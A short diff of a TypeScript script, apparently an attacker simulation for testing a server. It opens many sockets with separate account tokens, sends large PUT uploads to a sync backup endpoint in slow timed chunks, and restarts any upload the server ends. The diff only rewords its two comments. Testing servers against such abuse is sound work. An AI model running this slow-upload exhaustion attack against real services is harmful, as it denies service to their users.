@@ -1,4 +1,7 @@
-/** Somebody with an account for each of many addresses, who from each sends a large copy slowly. What is cut begins anew. */
+/**
+ * An attacker with an account for each of many addresses, who uploads a large copy slowly from each. Uploads that the
+ * server ends are started again.
+ */
 import { connect } from 'node:net';
 
 const [, , address = '', ...tokens] = process.argv;
@@ -15,7 +18,7 @@ function send(token: string, place: number): void {
   socket.write(`PUT /v1/sync/backup HTTP/1.1\r\n${who}${body}`);
   let left = SIZE;
   const timer = setInterval(() => (left -= PART) > 0 && socket.write(part), PART_MS);
-  // Whatever he is told comes before his copy has ended.
+  // Any response comes before the upload has ended.
   socket.once('data', () => socket.destroy());
   socket.once('close', () => {
     cut++;
